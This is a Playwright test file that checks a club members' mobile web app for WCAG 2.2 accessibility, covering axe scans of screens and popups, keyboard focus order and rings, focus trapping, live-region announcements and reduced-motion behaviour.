// Every screen and popup passes axe (WCAG 2.2 A/AA); keyboard, focus, motion and wide-screen checks.
import type { Locator, Page } from '@playwright/test';
import { setRoadblock } from '../../server/areas/home';
import { SCREENS_BY_PATH } from '../support/app-screens';
import {
  animationsDone,
  type Club,
  currentPage,
  expect,
  expectAccessible,
  GUEST_KEYS,
  go,
  holdRequests,
  openApp,
  requestsSettled,
  settled,
  signedIn,
  test,
} from '../support/fixtures';

/** The settings a login and an earlier launch leave for home. */
const memberHome = (page: Page, club: Club) =>
  signedIn(page, club, {
    store: { 'key-sapurl': `${club.url}/member/`, 'key-daysbirthday': '7', 'key-newmembercount': '30' },
  });

/** Waits until the element has stopped moving in (axe reads colours half faded in as they are). */
async function still(scope: Locator): Promise<void> {
  // Counts the running animations of the element and its descendants again and again until none is
  // left. An animation that repeats for ever would hold the count above 0 until the poll times
  // out, so a scope with a spinner in it needs reduced motion first.
  await expect
    .poll(() =>
      scope.evaluate(
        (el) => el.getAnimations({ subtree: true }).filter((a) => a.playState === 'running').length,
      ),
    )
    .toBe(0);
}

/** No placeholder shimmers any more in what is given. */
async function loaded(scope: Locator): Promise<void> {
  // Hidden placeholders do not count. The check also passes at once when no placeholder has been
  // drawn yet, which is why several tests first wait for a row or block of real content.
  await expect(scope.locator('.skeleton-box:visible')).toHaveCount(0);
}

/** The focused element, and whether its focus shows: a ring (on it, or on the box a hidden check box draws), or a field's box. */
function focusState(page: Page) {
  // The whole judgement is made inside the page, because elements and their computed styles cannot
  // be handed back to the test; only the plain result object can.
  return page.evaluate(() => {
    const el = document.activeElement as HTMLElement | null;
    // With nothing focused the active element is the body. That gives an ordinary result with no
    // ring, so an assertion fails with a readable value instead of the evaluation throwing.
    if (!el || el === document.body) return { text: '', ring: false, inMenu: false, tag: 'body' };
    // An outline counts from 2 px upwards and only with a style other than none: "2px" parses to 2
    // and passes, "1px" parses to 1 and does not.
    const ringed = (node: Element) => {
      const style = getComputedStyle(node);
      return style.outlineStyle !== 'none' && Number.parseFloat(style.outlineWidth) >= 2;
    };
    // The label around a check box stands for its drawn box. Without such a label this is null,
    // and the input's own outline alone decides.
    const box = el.matches('input[type=checkbox]') ? el.closest('label') : null;
    // A text field shows its focus once, as its box's thicker border (a shadow), not as a ring.
    const boxed = (node: Element | null) => node !== null && getComputedStyle(node).boxShadow !== 'none';
    // Check boxes and radio buttons are left out, so a shadow on one of them is not taken for
    // focus. For the other inputs and text areas the shadow may be on the element itself or on its
    // direct parent.
    const field = el.matches('input:not([type=checkbox]):not([type=radio]), textarea');
    return {
      tag: el.tagName.toLowerCase(),
      text: (el.getAttribute('aria-label') || el.textContent || el.getAttribute('placeholder') || '').trim(),
      ring: ringed(el) || (box !== null && ringed(box)) || (field && (boxed(el) || boxed(el.parentElement))),
      inMenu: el.closest('#side-menu') !== null,
    };
  });
}

// These tests share one pattern: wait for real content, for the placeholders to go or for movement
// to end, and only then scan. The scan reads the page as it stands at that moment, so one made too
// early would judge a half-drawn screen.
test.describe('axe finds no WCAG 2.2 A/AA violation', () => {
  test('login and the password-recovery prompt', async ({ page, club }) => {
    await openApp(page, club);
    await expect(currentPage(page)).toHaveAttribute('data-name', 'login');
    await expect(currentPage(page).locator('.login-terms-link')).toBeVisible();
    await settled(page);
    await expectAccessible(page);

    await currentPage(page).locator('.login-forgot').click();
    const prompt = page.locator('.dialog.modal-in');
    // Focus in the prompt's field shows that the dialog has opened and taken over the keyboard;
    // its opening animation may still be running, hence the separate wait after this.
    await expect(prompt.locator('.dialog-input')).toBeFocused();
    await still(prompt);
    await expectAccessible(page, '.dialog.modal-in');
  });

  test('member home and the side menu', async ({ page, club }) => {
    await memberHome(page, club);
    // The poll block has to be there before the placeholder check, which would otherwise pass on a
    // page that has drawn nothing yet.
    await expect(currentPage(page).locator('.home-poll .poll-block').first()).toBeVisible();
    await loaded(currentPage(page));
    await expectAccessible(page);

    await currentPage(page).locator('.panel-open').click();
    // The member's name is filled in by script, so the scan waits for it; an empty header would
    // leave its text and colours unchecked.
    await expect(page.locator('#side-menu .side-menu-member-name')).not.toBeEmpty();
    await expect(page.locator('#side-menu')).toHaveClass(/panel-in/);
    await still(page.locator('#side-menu'));
    await expectAccessible(page, '#side-menu');
    // The entries' chevrons are icon-font words that a screen reader must not read out.
    await expect(page.locator('#side-menu .side-menu-entry').first()).toHaveAccessibleName('Tavrel Club');
  });

  test('the roadblock notice, then the update prompt once it is closed', async ({ page, club }) => {
    // The notice and the newer app version are set at the server before the app opens, so that the
    // first requests the home screen makes already find them.
    setRoadblock(club.db, 'picture-link');
    club.config.latestAppVersion = '9.9.9';
    await memberHome(page, club);
    const roadblock = page.locator('.roadblock-popup.modal-in');
    const prompt = page.locator('.dialog.modal-in');
    await expect(roadblock.locator('.roadblock-link img')).toBeVisible();
    // Waiting for the version request matters for the zero count below: without it, no prompt
    // could simply mean that nobody had asked for the version yet.
    await expect.poll(() => club.requestsTo('getversion').length).toBeGreaterThan(0);
    await still(roadblock);
    await expectAccessible(page, '.roadblock-popup');
    // One overlay at a time: the prompt waits behind the roadblock, and Escape closes the roadblock.
    await expect(prompt).toHaveCount(0);
    // This one key press has two effects to check: the roadblock goes, and the waiting update
    // prompt then takes its turn.
    await page.keyboard.press('Escape');
    await expect(roadblock).toHaveCount(0);
    await expect(prompt.locator('.dialog-title')).toHaveText('Update Available');
    await still(prompt);
    await expectAccessible(page, '.dialog.modal-in');
    await page.keyboard.press('Escape');
    // Covers both overlays in one selector, so closing the prompt must not bring the roadblock
    // back either.
    await expect(page.locator('.roadblock-popup.modal-in, .dialog.modal-in')).toHaveCount(0);
  });

  test('guest home', async ({ page, club }) => {
    // The guest session is placed straight into the store, with a first page of home, so the app
    // opens on the home screen without passing through the login form.
    await openApp(page, club, GUEST_KEYS);
    await expect(currentPage(page)).toHaveAttribute('data-name', 'home');
    await expect(currentPage(page).locator('.home-poll .poll-block').first()).toBeVisible();
    await loaded(currentPage(page));
    await expectAccessible(page);
  });

  test('events: both tabs, details, the register and registration details popups', async ({ page, club }) => {
    await memberHome(page, club);
    await go(page, '/Events/', 'events');
    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
    await expectAccessible(page);

    await go(page, '/PastEvents/', 'past-events');
    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
    await expectAccessible(page);

    // The app is on the past events now; event 101 is opened from the upcoming list, so the test
    // returns there first.
    await go(page, '/Events/', 'events');
    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
    await settled(page);
    await expectAccessible(page);

    await currentPage(page).locator('.event-control-register').click();
    const register = page.locator('.event-register-popup.modal-in');
    // The date is part of the popup's content, so its being visible shows that the form has been
    // drawn and not just the empty frame.
    await expect(register.locator('.register-date')).toBeVisible();
    await still(register);
    await expectAccessible(page, '.event-register-popup');
    await expect(register.locator('input[name="attend-member"]')).toHaveAccessibleName('Members');
    // The locator holds the steppers in page order, and the index gives each its expected name: 0
    // for members, 1 for children, 2 for guests. Swapping two steppers in the markup fails the
    // loop below.
    const steppers = register.locator('.stepper-input-wrap input');
    for (const [index, name] of ['Tavrel Club Members', 'Chidren', 'Guests'].entries())
      await expect(steppers.nth(index)).toHaveAccessibleName(name);
    // The check boxes and steppers are reached and worked by keyboard too.
    await register.locator('input[name="attend-spouse"]').focus();
    await page.keyboard.press('Space');
    await expect(register.locator('input[name="attend-spouse"]')).toBeChecked();
    await register.getByRole('button', { name: 'Guests: one more' }).focus();
    // One press must add exactly one: the Guests stepper, at index 2, is expected to read "1"
    // afterwards.
    await page.keyboard.press('Enter');
    await expect(steppers.nth(2)).toHaveValue('1');
    await page.keyboard.press('Escape');
    await expect(register).toHaveCount(0);

    await go(page, '/Events/', 'events');
    // Event 106 is one the demo member has registered for already, so its page offers the
    // registration details where event 101 offers the register button.
    await currentPage(page).locator('.event-card[data-event-id="106"] .event-title').click();
    await expect(currentPage(page).locator('.event-control-already-registered')).toBeVisible();
    await settled(page);
    await currentPage(page).locator('.event-control-already-registered').click();
    const details = page.locator('.event-registration-popup.modal-in');
    await expect(details.locator('.registration-payment')).toBeVisible();
    await still(details);
    await expectAccessible(page, '.event-registration-popup');
  });

  test('a Pay Now waiting for its reply, and the payment outcome after', async ({ page, club }) => {
    // Without motion the busy ring stands still, so axe reads the dimmed button as it is.
    await page.emulateMedia({ reducedMotion: 'reduce' });
    await memberHome(page, club);
    await go(page, '/Events/', 'events');
    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
    await currentPage(page).locator('.event-control-register').click();
    const register = page.locator('.event-register-popup.modal-in');
    const pay = register.locator('.register-confirm');
    await expect(pay).toHaveText('Pay Now');
    // The hold must be in place before the button is pressed. Otherwise the reply could arrive
    // first, and the busy state would be gone before it was read.
    const release = await holdRequests(page, '**/eventattendeeregister');
    await pay.click();
    // While the reply is held back the button stays busy, which gives the scan a state that
    // normally lasts only a moment.
    await expect(pay).toHaveAttribute('aria-busy', 'true');
    await still(register);
    await expectAccessible(page, '.event-register-popup');
    release();
    // Once the reply is let through, the payment page opens in a frame inside the in-app browser.
    // A page locator does not look into frames, so the button is reached through a frame locator.
    await page.frameLocator('.in-app-browser iframe').locator('#pay').click();
    await expect(page.locator('.toast.modal-in')).toHaveText('Payment complete. Thank you!');
    await animationsDone(page);
    await expectAccessible(page, '.toast.modal-in');
  });

  test('past event details and the photo browser', async ({ page, club }) => {
    // A photo without a title still gets a name from its event.
    club.db.prepare("UPDATE event_gallery SET title = '' WHERE pic = 'founders-band.jpg'").run();
    await memberHome(page, club);
    await go(page, '/PastEvents/', 'past-events');
    await currentPage(page).locator('.event-card[data-event-id="201"] .event-title').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    // The exact count makes sure the whole gallery has arrived, including the untitled photo,
    // before the screen is scanned.
    await expect(currentPage(page).locator('.past-gallery-thumb')).toHaveCount(4);
    await settled(page);
    await expectAccessible(page);

    // Positions count from 0 here and from 1 in the photo browser, so nth(2) is the third photo
    // and the counter must read "3".
    await currentPage(page).locator('.past-gallery-thumb').nth(2).click();
    const gallery = page.locator('.photo-browser-page.page-current');
    await expect(gallery.locator('.photo-browser-current')).toHaveText('3');
    await settled(page);
    await expectAccessible(page);

    await gallery.locator('.navbar .back').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    await go(page, '/PastEvents/', 'past-events');
    // Event 204 has a video gallery, opened from its own button; it uses the same photo browser
    // page, this time holding a single video element.
    await currentPage(page).locator('.event-card[data-event-id="204"] .event-title').click();
    await currentPage(page).locator('.past-action-videos').click();
    const videos = page.locator('.photo-browser-page.page-current');
    await expect(videos.locator('video')).toHaveCount(1);
    await settled(page);
    await expectAccessible(page);
  });

  test('opinion poll and not found', async ({ page, club }) => {
    await memberHome(page, club);
    await go(page, '/opinionPoll/', 'opinion-poll');
    // A list of expected texts demands exactly two labels in this order; a third slice or a
    // swapped pair fails.
    await expect(currentPage(page).locator('.poll-pie-label')).toHaveText(['75%', '25%']);
    await expectAccessible(page);

    // Asks the router directly for a path that no route has. If the app object were missing, the
    // optional chain would do nothing and the wait for the not-found block would fail.
    await page.evaluate(() => window.quillmereApp?.views.main.router.navigate('/no/such/screen/'));
    await expect(currentPage(page).locator('.not-found')).toBeVisible();
    await settled(page);
    await expectAccessible(page);
  });
});

test.describe('axe finds no WCAG 2.2 A/AA violation on the other screens', () => {
  test('services, a facility, table booking with its calendar and time wheels, the bookings', async ({
    page,
    club,
  }) => {
    await memberHome(page, club);
    await go(page, '/ServicesBookings/', 'services-and-bookings');
    await expect(currentPage(page).locator('.facilities-tiles button').first()).toBeVisible();
    await expectAccessible(page);
    // Tiles are picked by their text, since Dining leads to a further list of facilities, and The
    // Verandah in that list leads to the details with the booking button.
    await currentPage(page).locator('.facilities-tiles button', { hasText: 'Dining' }).click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'facility');
    await settled(page);
    await currentPage(page).locator('.facilities-tiles button', { hasText: 'The Verandah' }).click();
    await expect(currentPage(page).locator('.facility-details')).toBeVisible();
    await settled(page);
    await expectAccessible(page);

    await currentPage(page).locator('.facility-book').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'table-booking');
    await settled(page);
    await currentPage(page).locator('.booking-date').click();
    const calendar = page.locator('.calendar.modal-in');
    await still(calendar);
    await expectAccessible(page, '.calendar.modal-in');
    // Takes the last day of the month shown that can still be chosen. Choosing a day is expected
    // to close the calendar by itself, which the next check waits for before the time picker is
    // opened.
    await calendar
      .locator('.calendar-month-current .calendar-day:not(.calendar-day-disabled)')
      .last()
      .click();
    await expect(calendar).toBeHidden();
    await currentPage(page).locator('.booking-from').click();
    const picker = page.locator('.picker.modal-in');
    await still(picker);
    await expectAccessible(page, '.picker.modal-in');
    // The picker's closing control is found by either of two classes, and the first match is
    // pressed.
    await picker.locator('.sheet-close, .link').first().click();
    await expect(picker).toBeHidden();

    await go(page, '/BookingList/', 'bookinglist');
    await expect(currentPage(page).locator('.bookings-list .booking-row').first()).toBeVisible();
    await expectAccessible(page);
    await currentPage(page).locator('.bookings-list .booking-row').first().click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'bookinglistdetails');
    await settled(page);
    // The page transition can end before the booking's own data has come, so the placeholders are
    // waited for as well as the movement.
    await loaded(currentPage(page));
    await expectAccessible(page);
  });

  test('profile, ledger with its period calendar, QR card, change password and the guest visits', async ({
    page,
    club,
  }) => {
    await memberHome(page, club);
    await go(page, '/MyProfile/', 'my-profile');
    // The payments table shows that the profile's data has been drawn; the placeholder check then
    // covers the parts that load separately.
    await expect(currentPage(page).locator('.facility-payments-table')).toBeVisible();
    await loaded(currentPage(page));
    await expectAccessible(page);
    await go(page, '/Ledger/', 'ledger');
    await expect(currentPage(page).locator('.ledger-row').first()).toBeVisible();
    await expectAccessible(page);
    await currentPage(page).locator('#ledger-period').click();
    const calendar = page.locator('.calendar-modal.modal-in');
    await expect(calendar.locator('.calendar-day').first()).toBeVisible();
    await still(calendar);
    await expectAccessible(page, '.calendar-modal');
    // The ledger calendar has to be gone before the next screen is opened, or it would still lie
    // over the page being scanned.
    await page.keyboard.press('Escape');
    await expect(calendar).toHaveCount(0);
    await go(page, '/QRCode/', 'qrcode');
    await expect(currentPage(page).locator('.qr-image')).toBeVisible();
    await expectAccessible(page);
    await go(page, '/ChangePassword/', 'change-password');
    await expectAccessible(page);

    await go(page, '/Guests/', 'guests');
    await currentPage(page).locator('.guest-visit-row').first().click();
    const popup = page.locator('.guests-details-popup.modal-in');
    await expect(popup.locator('.guest-card .guest-name').first()).toBeVisible();
    // Here the popup element itself takes the focus, not a heading inside it as in the register
    // popup.
    await expect(popup).toBeFocused();
    await animationsDone(page);
    await expectAccessible(page, '.guests-details-popup');
    await page.keyboard.press('Escape');
    // The selector leaves out modal-in on purpose. It waits until the popup has left the document
    // altogether, not just until it has begun to close, so the scan after it sees the list alone.
    await expect(page.locator('.guests-details-popup')).toHaveCount(0);
    await animationsDone(page);
    await expectAccessible(page);
    await currentPage(page).locator('.guests-fab a').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'guests-registration');
    await settled(page);
    await expectAccessible(page);
  });

  test('news, alliances, the HOD team with their popups, notifications, FAQ and club policies', async ({
    page,
    club,
  }) => {
    await memberHome(page, club);
    // Each row gives the path, the page name to expect, and a selector whose first match shows
    // that the content has come. Feedback is a form without a list, so its text area serves.
    for (const [path, name, row] of [
      ['/News/', 'news', '.ci-news-row'],
      ['/Alliances/', 'alliances', '.ci-alliance-row'],
      ['/HODTeam/', 'hod-team', '.ci-hod-row'],
      ['/Notifications/', 'notifications', '.ci-expand'],
      ['/Feedback/', 'feedback', 'textarea'],
    ]) {
      await go(page, path, name);
      await expect(currentPage(page).locator(row).first()).toBeVisible();
      await loaded(currentPage(page));
      await expectAccessible(page);
    }
    // An open notice, and the popups of an alliance and a head of department.
    await go(page, '/Notifications/', 'notifications');
    // Opens the first notice in place; the wait after it lets the expanding text reach its full
    // height before the colours and structure are read.
    await currentPage(page).locator('.ci-expand').first().click();
    await still(currentPage(page));
    await expectAccessible(page);
    for (const [path, name, row, popup] of [
      ['/Alliances/', 'alliances', '.ci-alliance-row button', '.alliance-popup'],
      ['/HODTeam/', 'hod-team', '.ci-hod-row button', '.hod-popup'],
    ]) {
      // Both popups go through the same steps: open the list, press the first row's button, scan
      // the popup alone, close it. The closing is waited for, so the next round does not navigate
      // underneath an open popup.
      await go(page, path, name);
      await currentPage(page).locator(row).first().click();
      await still(page.locator(`${popup}.modal-in`));
      await expectAccessible(page, `${popup}.modal-in`);
      await page.keyboard.press('Escape');
      await expect(page.locator(`${popup}.modal-in`)).toHaveCount(0);
    }
    await go(page, '/News/', 'news');
    // Article 501 is named outright, so the details page shows the same article whatever order the
    // list is in.
    await currentPage(page).locator('.ci-news-row[data-news-id="501"] button').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'news-details');
    await settled(page);
    await expectAccessible(page);
    // Long read-only text: its scrolling box must be reachable from the keyboard.
    for (const [path, name] of [
      ['/Faq/', 'faq'],
      ['/ClubPolicies/', 'club-policies'],
    ]) {
      await go(page, path, name);
      await loaded(currentPage(page));
      await expectAccessible(page);
    }
  });
});

test('a screen opened before any key press puts focus on its heading without a ring; after a key, with one', async ({
  page,
  club,
}) => {
  await memberHome(page, club);
  await go(page, '/Events/', 'events');
  // A tabindex of -1 lets script focus an element that Tab skips, which tells the heading apart
  // from a link or button that happened to have the focus.
  const heading = await page.evaluate(() => document.activeElement?.getAttribute('tabindex'));
  expect(heading).toBe('-1');
  expect((await focusState(page)).ring).toBe(false);
  // Shift moves no focus and types nothing, yet it is a key press. From here on the app is being
  // used by keyboard, and the heading of the next screen opened must show its ring.
  await page.keyboard.press('Shift');
  await go(page, '/News/', 'news');
  expect((await focusState(page)).ring).toBe(true);
});

test('by keyboard alone a member signs in, opens the menu, moves through it and closes it, focus always showing', async ({
  page,
  club,
}) => {
  await openApp(page, club);
  await expect(currentPage(page).locator('.login-terms-link')).toBeVisible();
  await settled(page);

  // One call is one press of Tab, so the calls below fix the exact order of the stops: an extra
  // stop between two fields fails the next match. Each stop is checked for its name and for a
  // visible focus, and the messages say which stop went wrong.
  const tabTo = async (expected: RegExp) => {
    await page.keyboard.press('Tab');
    const state = await focusState(page);
    expect(state.text, `focus on ${state.tag}`).toMatch(expected);
    expect(state.ring, `a ring on "${state.text}"`).toBe(true);
  };
  await tabTo(/Membership No\./);
  // Typing goes to whatever has the focus, so the number lands in the right field only because the
  // stop before it has just been checked.
  await page.keyboard.type('1001');
  await tabTo(/Password/);
  await page.keyboard.type('welcome1');
  await tabTo(/Show password/);
  await tabTo(/^I accept the Terms & Conditions$/);
  // The next stop carries the same words, so the name alone would not prove that this one is the
  // check box.
  await expect(currentPage(page).locator('#chkTerms')).toBeFocused();
  await page.keyboard.press('Space');
  await expect(currentPage(page).locator('#chkTerms')).toBeChecked();
  await tabTo(/I accept the Terms & Conditions/);
  await tabTo(/^Login$/);
  // Signs in from the keyboard as well: Enter is pressed on the Login button that the last Tab
  // reached.
  await page.keyboard.press('Enter');

  await expect(currentPage(page)).toHaveAttribute('data-name', 'home');
  await settled(page);
  // Focus has left the login page for the new screen's heading; the login page behind is inert.
  await expect(currentPage(page).locator('.navbar .title')).toBeFocused();
  // An inert page takes neither focus nor clicks and is hidden from screen readers, so the old
  // login form cannot be tabbed into although it is still in the document.
  await expect(page.locator('.view-main > .page[data-name="login"]')).toHaveJSProperty('inert', true);

  // The focus is on the title, and the control just before it is the menu link; one step backwards
  // must land there.
  await page.keyboard.press('Shift+Tab');
  // Compares only the keys listed, so the tag may be anything while the name and the ring must
  // match.
  expect(await focusState(page)).toMatchObject({ text: 'Menu', ring: true });
  await page.keyboard.press('Enter');
  await expect(page.locator('#side-menu')).toHaveClass(/panel-in/);
  // Opening the menu has to move the focus into it, so the state is read without pressing Tab
  // first.
  const first = await focusState(page);
  expect(first).toMatchObject({ ring: true, inMenu: true });

  // Through the manager's number, every entry and the three social buttons, never into the screen behind.
  const seen = [first.text];
  // The first stop is recorded already, so 14 presses make 15 stops: the manager's number, the 11
  // entries of the menu and the three social buttons.
  for (let step = 0; step < 14; step++) {
    await page.keyboard.press('Tab');
    const state = await focusState(page);
    expect(state, `step ${step + 1}`).toMatchObject({ ring: true, inMenu: true });
    seen.push(state.text);
  }
  // Order does not matter here and other names may appear in between. The entries at both ends of
  // the menu's list and the three social buttons are enough to show that the focus went the whole
  // way.
  expect(seen).toEqual(
    expect.arrayContaining(['Tavrel Club', 'Opinion Poll', 'Logout', 'Facebook', 'LinkedIn', 'Instagram']),
  );

  await page.keyboard.press('Escape');
  await expect(page.locator('#side-menu')).not.toHaveClass(/panel-in/);
  // Closing must hand the focus back to the link that opened the menu, with its ring still
  // showing.
  expect(await focusState(page)).toMatchObject({ text: 'Menu', ring: true, inMenu: false });
});

test.describe('focus, announcements and states', () => {
  test('a popup takes focus, leaves the screen behind inert, closes on Escape and gives focus back', async ({
    page,
    club,
  }) => {
    await memberHome(page, club);
    await go(page, '/Events/', 'events');
    // An event card opens from the keyboard as from a tap.
    await currentPage(page).locator('.event-card[data-event-id="101"] .event-card-open').focus();
    await page.keyboard.press('Enter');
    await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
    await settled(page);
    // The register button is focused explicitly, so that there is a known element for the focus to
    // return to when the popup closes.
    await currentPage(page).locator('.event-control-register').focus();
    await page.keyboard.press('Enter');

    const popup = page.locator('.event-register-popup.modal-in');
    await expect(popup).toHaveAttribute('role', 'dialog');
    await expect(popup).toHaveAttribute('aria-modal', 'true');
    await expect(popup.locator('.popup-bar-title')).toBeFocused();
    // The whole main view is made inert. The popup itself must therefore stand outside that
    // element, because inertness covers everything within and would shut the popup off as well.
    await expect(page.locator('.view-main')).toHaveJSProperty('inert', true);

    await page.keyboard.press('Escape');
    await expect(popup).toHaveCount(0);
    // Inertness has to be lifted as well as the popup removed: focus cannot return to a button in
    // a view that is still inert.
    await expect(page.locator('.view-main')).toHaveJSProperty('inert', false);
    await expect(currentPage(page).locator('.event-control-register')).toBeFocused();
  });

  test('Tab meets the navigation bar, then the screen, then its bottom bar', async ({ page, club }) => {
    await memberHome(page, club);
    // Answers with the first class of the page part that holds the focus: an element in
    // "page-content events" gives "page-content". Focus anywhere else gives undefined, which no
    // expectation below accepts. It relies on the part's own class being written first.
    const where = () =>
      page.evaluate(() => {
        const el = document.activeElement;
        return el
          ?.closest('.page-current > .navbar, .page-current > .page-content, .page-current > .toolbar')
          ?.className.split(' ')[0];
      });
    // Checks the order from both ends: forwards from the navigation bar into the content, then
    // backwards from the bottom bar's first control, which must again lead into the content.
    const expectOrder = async () => {
      await currentPage(page).locator('.navbar .left a').focus();
      await page.keyboard.press('Tab');
      // The navigation bar's right side may hold a control of its own; the content comes next.
      if ((await where()) === 'navbar') await page.keyboard.press('Tab');
      expect(await where()).toBe('page-content');
      await page
        .locator('.view-main > .page-current > .toolbar')
        .locator('a[href]:visible, button:visible')
        .first()
        .focus();
      await page.keyboard.press('Shift+Tab');
      expect(await where()).toBe('page-content');
    };
    await go(page, '/Events/', 'events');
    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
    await expectOrder();
    // A screen's own bottom bar comes after its content too.
    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
    await settled(page);
    await expectOrder();
  });

  test('Tab and Shift+Tab go round inside a details popup, never out to the page', async ({ page, club }) => {
    await memberHome(page, club);
    await go(page, '/HODTeam/', 'hod-team');
    await currentPage(page).locator('.ci-hod-row button').first().click();
    const popup = page.locator('.hod-popup.modal-in');
    await expect(popup.locator('h2')).toBeFocused();
    const inPopup = () => page.evaluate(() => document.activeElement?.closest('.hod-popup') !== null);
    // The names of the stops go into a set, so going round more than once leaves each name in it a
    // single time.
    const seen = new Set<string>();
    // The popup has two stops, so four steps forward go round twice and three back go round at
    // least once. Both ends are crossed, which is where focus would slip out to the page.
    for (const key of ['Tab', 'Tab', 'Tab', 'Tab', 'Shift+Tab', 'Shift+Tab', 'Shift+Tab']) {
      await page.keyboard.press(key);
      expect(await inPopup(), `after ${key}`).toBe(true);
      seen.add((await focusState(page)).text);
    }
    // Sorting makes the comparison independent of which stop came first. The heading that had the
    // focus at the start is absent, so Tab does not return to it.
    expect([...seen].sort()).toEqual(['Close', 'gm@quillmere.example']);
  });

  test('Escape closes a photo browser and focus goes back to the photo that opened it', async ({
    page,
    club,
  }) => {
    await memberHome(page, club);
    await go(page, '/PastEvents/', 'past-events');
    await currentPage(page).locator('.event-card[data-event-id="201"] .event-title').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    await settled(page);
    // A locator is looked up afresh at each use. The same constant therefore still finds the
    // second thumbnail after the photo browser has opened and closed again.
    const thumb = currentPage(page).locator('.past-gallery-thumb').nth(1);
    await thumb.focus();
    await page.keyboard.press('Enter');
    await expect(page.locator('.photo-browser-page.page-current .photo-browser-current')).toHaveText('2');
    await settled(page);
    await page.keyboard.press('Escape');
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    await settled(page);
    await expect(thumb).toBeFocused();

    // The same from the video gallery's Back link, opened by keyboard from its button.
    const videos = currentPage(page).locator('.past-action-videos');
    await videos.focus();
    await page.keyboard.press('Enter');
    // Asks only that the video is in the document, not that it can be seen.
    await expect(page.locator('.photo-browser-page.page-current video').first()).toBeAttached();
    await settled(page);
    await page.keyboard.press('Escape');
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    await settled(page);
    await expect(videos).toBeFocused();
  });

  test('Escape closes a dialog over the screen; a toast is read out through the live region', async ({
    page,
    club,
  }) => {
    await openApp(page, club);
    await settled(page);
    const forgot = currentPage(page).locator('.login-forgot');
    await forgot.focus();
    await page.keyboard.press('Enter');
    const dialog = page.locator('.dialog.modal-in');
    // The dialog must be announced as one and take its name from its title, so that a screen
    // reader says what has opened.
    await expect(dialog).toHaveAttribute('role', 'dialog');
    await expect(dialog).toHaveAccessibleName('Forgot Password?');
    await page.keyboard.press('Escape');
    await expect(dialog).toHaveCount(0);
    await expect(forgot).toBeFocused();

    // A prompt whose OK opens an alert: focus comes back to the link once both have gone.
    await page.keyboard.press('Enter');
    // The text is typed without naming a field; it reaches the prompt because its input takes the
    // focus on opening, as the first test in this file checks.
    await page.keyboard.type('member@example.com');
    await dialog.locator('.dialog-button', { hasText: 'OK' }).press('Enter');
    // The locator means whichever dialog is open, so after OK it finds the alert that took the
    // prompt's place.
    await expect(dialog.locator('.dialog-text')).toHaveText('Thank you!');
    await expect(dialog.locator('.dialog-button')).toBeFocused();
    await page.keyboard.press('Enter');
    await expect(dialog).toHaveCount(0);
    await expect(forgot).toBeFocused();

    // Pressing Login with nothing filled in brings up a toast, whose text must also be written
    // into the live region: a toast takes no focus, and a screen reader would pass over it.
    await currentPage(page).locator('.login-submit').click();
    await expect(page.locator('#app-announcer')).toHaveText('Please enter your Membership No.');
    await expect(page.locator('#app-announcer')).toHaveAttribute('aria-live', 'polite');
  });

  test('a field error is tied to its field and let go once the field is right', async ({ page, club }) => {
    await openApp(page, club);
    await settled(page);
    const field = currentPage(page).locator('#txtMemberCode');
    await currentPage(page).locator('.login-submit').click();
    await expect(field).toHaveAttribute('aria-invalid', 'true');
    // The description is what a screen reader adds after the field's name, so this shows the
    // message is linked to the field and not merely drawn near it.
    await expect(field).toHaveAccessibleDescription('Enter Membership No.');
    await field.fill('1001');
    // The correction is complete once the field is left, so the blur comes before the checks that
    // the error has gone.
    await field.blur();
    // The attribute must be absent altogether; a value of "false" would fail too. The description
    // must empty as well, or the old message would still be read out for a correct field.
    await expect(field).not.toHaveAttribute('aria-invalid');
    await expect(field).toHaveAccessibleDescription('');
  });

  test('the active tab and events tab are marked current', async ({ page, club }) => {
    await memberHome(page, club);
    // A single expected text demands a single match, so two tabs marked current at once fail here
    // just as a wrong one does.
    await expect(currentPage(page).locator('.tab-link[aria-current="page"]')).toHaveText('Dashboard');
    await go(page, '/Events/', 'events');
    await expect(currentPage(page).locator('.tab-link[aria-current="page"]')).toHaveText('Events');
    await expect(currentPage(page).locator('.events-tab[aria-current]')).toHaveText('Upcoming');
    await go(page, '/PastEvents/', 'past-events');
    await expect(currentPage(page).locator('.events-tab[aria-current]')).toHaveText('Past');
  });

  test('with reduced motion nothing turns or slides until asked; the pause works in any case', async ({
    page,
    club,
  }) => {
    // Set before the app opens, because the slideshow and the page transitions take their starting
    // state from the setting.
    await page.emulateMedia({ reducedMotion: 'reduce' });
    await memberHome(page, club);
    const carousel = currentPage(page).locator('.home-visual-panel .swiper');
    // Reads the state from the Swiper instance that the library keeps on its element, so the test
    // checks the slideshow itself and not just the button's label.
    const running = () =>
      carousel.evaluate(
        (el) => (el as HTMLElement & { swiper: { autoplay: { running: boolean } } }).swiper.autoplay.running,
      );
    // The button is named after what a press will do: Play while the slides stand still, Pause
    // while they turn.
    await expect(carousel.locator('.carousel-pause')).toHaveAccessibleName('Play slideshow');
    expect(await running()).toBe(false);
    expect(await page.evaluate(() => window.quillmereApp?.views.main.params.animate)).toBe(false);
    await carousel.locator('.carousel-pause').click();
    await expect(carousel.locator('.carousel-pause')).toHaveAccessibleName('Pause slideshow');
    expect(await running()).toBe(true);
    // The second press shows the button works both ways: a member who started the slides despite
    // the phone's setting can stop them again.
    await carousel.locator('.carousel-pause').click();
    expect(await running()).toBe(false);
  });

